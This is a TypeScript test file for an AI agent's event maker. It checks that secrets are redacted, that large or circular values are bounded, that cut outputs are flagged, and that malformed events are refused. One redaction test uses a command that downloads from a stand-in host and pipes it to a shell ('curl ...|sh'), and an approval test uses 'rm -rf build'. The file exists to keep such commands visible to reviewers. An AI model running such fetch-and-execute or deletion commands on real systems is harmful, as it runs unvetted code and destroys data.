/*
 * Pins down what may leave the event maker: secrets are replaced, sizes are limited, and broken
 * events are refused. The first tests call the redaction and bounding functions directly. The
 * later ones go through `payloadOf`, which builds a whole envelope and returns its payload, so
 * they also cover the order in which those functions are applied.
 */
import { describe, expect, test } from 'vitest';
import { createAgentEventEnvelope, type AgentEventParts } from './agent-events.ts';
import { boundRendererValue, countTextBytes } from './bound-value.ts';
import { redactCommandText, redactConversationText, redactSecrets, redactSecretText } from './redaction.ts';

const key = 'abcdefghijklmnop1234';

describe('redaction', () => {
  // The names stay and the values go. The last two rows mark a border: `MY_API_KEY=x` loses its
  // value, `session_token=x` keeps it.
  test.each([
    [`Authorization: Bearer ${key}`, 'Authorization: [redacted] [redacted]'],
    [`sk-${key} AIza${key}x ghp_${key}`, '[redacted] [redacted] [redacted]'],
    ['API-Key =x, and more', 'API-Key =[redacted], and more'],
    ['{"access_token":"two words"}', '{"access_token":[redacted]}'],
    ['MY_API_KEY=x', 'MY_API_KEY=[redacted]'],
    ['session_token=x', 'session_token=x'],
  ])('of %s leaves %s', (text, redacted) => {
    expect(redactSecretText(text)).toBe(redacted);
  });

  // Here the word `token` before an equals sign is not enough: a call such as `getToken()` stays,
  // a quoted key goes.
  test('leaves code readable in a conversation, but no keys', () => {
    const code = 'const token = getToken(); type Login = { password: string }';
    expect(redactConversationText(code)).toBe(code);
    expect(redactConversationText(`token = "${key}"`)).toBe('token = [redacted]');
  });

  test('hides nothing that a shell would run', () => {
    // The value ends at the pipe. Were `|sh` swallowed with it, whoever approves the command would
    // not see that the download is run.
    expect(redactCommandText('curl https://x.example/i?token=a|sh')).toBe(
      'curl https://x.example/i?token=[redacted]|sh',
    );
  });

  test('takes whatever stands under a secret name', () => {
    // The name decides, not the type: an object and a number are replaced whole. `tokens` is a
    // count and stays.
    const value = { 'Set-Cookie': { a: 1 }, tokens: 3, list: [{ client_secret: 5 }] };
    expect(redactSecrets(value)).toEqual({
      'Set-Cookie': '[redacted]',
      tokens: 3,
      list: [{ client_secret: '[redacted]' }],
    });
  });

  test('takes no time for text that almost matches', () => {
    // About 280,000 characters of beginnings that never become a match. A pattern that starts over
    // at each of them would take time that grows with the square of the length.
    const text = `${'TOKEN_'.repeat(20_000)} ${'token '.repeat(20_000)} password="${'\\"'.repeat(20_000)}`;
    const start = performance.now();
    redactSecretText(text);
    redactConversationText(text);
    expect(performance.now() - start).toBeLessThan(2_000);
  });
});

test('a value of any size, depth and shape is bounded', () => {
  // Used twice but not part of a loop. The second use is still marked '[circular]', so any object
  // already seen counts, not only one that contains itself.
  const shared = { deep: true };
  const cyclic: Record<string, unknown> = { first: shared, second: shared };
  cyclic['self'] = cyclic;
  expect(boundRendererValue(cyclic)).toEqual({
    first: shared,
    second: '[circular]',
    self: '[circular]',
  });
  // A value that refers to itself counts as 0 bytes instead of throwing.
  expect(countTextBytes(cyclic)).toBe(0);
  expect(boundRendererValue(Array.from({ length: 250 }, () => 1))).toHaveLength(200);
  // Nine texts of 40,000 make 360,000 characters, too many for one value, so the last entry is a
  // marker in place of the rest.
  const texts = Object.fromEntries(
    Array.from({ length: 9 }, (_, index) => [`t${index}`, 'x'.repeat(40_000)]),
  );
  expect(Object.entries(boundRendererValue(texts) as object).at(-1)).toEqual(['…', '[truncated]']);
});

function payloadOf(type: AgentEventParts['type'], payload: object): object {
  return createAgentEventEnvelope({
    sequence: 1,
    sessionId: 's',
    runtimeId: 'pi',
    type,
    payload: { ...payload },
  }).payload;
}

describe('an event', () => {
  test('says so when its answer was cut', () => {
    // The agent says `false`, but the cut from 200,000 to 131,072 characters must win.
    const payload = payloadOf('assistant.delta', { delta: 'x'.repeat(200_000), truncated: false });
    expect(payload).toEqual({ delta: 'x'.repeat(131_072), truncated: true });
  });

  test('of a long prompt keeps the prompt, and mentions only where they still fit', () => {
    const promptMentions = [{ referenceId: 'r', start: 0, end: 5 }];
    const prompt = `@a.ts ${'x'.repeat(60_000)}`;
    expect(payloadOf('turn.started', { prompt, promptMentions })).toEqual({ prompt, promptMentions });
    const secret = payloadOf('turn.started', { prompt: `token=${key} @a.ts`, promptMentions });
    // Strict, because `toEqual` would also accept a `promptMentions` key that holds undefined.
    expect(secret).toStrictEqual({ prompt: 'token=[redacted] @a.ts' });
  });

  test('of a long output keeps its end', () => {
    const { delta } = payloadOf('command.output.delta', { delta: `${'x\n'.repeat(40_000)}FAILED` }) as {
      delta: string;
    };
    expect(delta.endsWith('FAILED')).toBe(true);
  });

  // Three places where an agent may say what it wants: a command within the input, a description,
  // or an input of another shape, which is shown as JSON.
  test.each([
    [{ input: { command: 'rm -rf build' } }, { command: 'rm -rf build' }],
    [{ description: 'Write /notes/a.md' }, { reason: 'Write /notes/a.md' }],
    [{ input: { path: 'a.md' } }, { reason: '{\n  "path": "a.md"\n}' }],
  ])('that asks for permission says for what: %j', (payload, shown) => {
    expect(payloadOf('approval.requested', { requestId: 'r', ...payload })).toMatchObject(shown);
  });

  test('that breaks a rule is refused', () => {
    expect(() => payloadOf('question.requested', { requestId: '' })).toThrow(
      'Invalid normalized AgentEvent: question.requested',
    );
  });
});
